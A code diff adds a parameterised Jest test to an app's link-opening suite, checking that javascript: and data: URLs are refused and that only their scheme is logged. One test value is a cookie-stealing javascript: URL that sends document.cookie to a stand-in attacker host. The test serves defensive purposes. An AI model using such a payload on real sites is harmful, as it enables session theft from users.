@@ -128,6 +128,19 @@ describe('opening the link', () => {
     expect(openedURLs).toEqual([foreign, foreign]);
   });
 
+  it.each([
+    ['a script', 'javascript:fetch("https://attacker.test/?"+document.cookie)', 'javascript'],
+    ['a page of data', 'data:text/html,<script>1</script>', 'data'],
+  ])('opens no link that is %s, and logs only its scheme', async (_given, hostile, scheme) => {
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
+    await renderChoice([MILO], { id: CLASS }, hostile);
+    fireEvent.press(screen.getByTestId('review_as_parent'));
+    await settle();
+    expect(openedURLs).toEqual([]);
+    expect(warn).toHaveBeenCalledWith(`[ombrel] Refused to open a link with the scheme "${scheme}"`);
+    warn.mockRestore();
+  });
+
   it("signs the child in without the parent's token and opens the link with the child's alone", async () => {
     answerLogin({ body: { access_token: 'milo-access', refresh_token: 'milo-refresh' } });
     const { store } = await renderChoice();
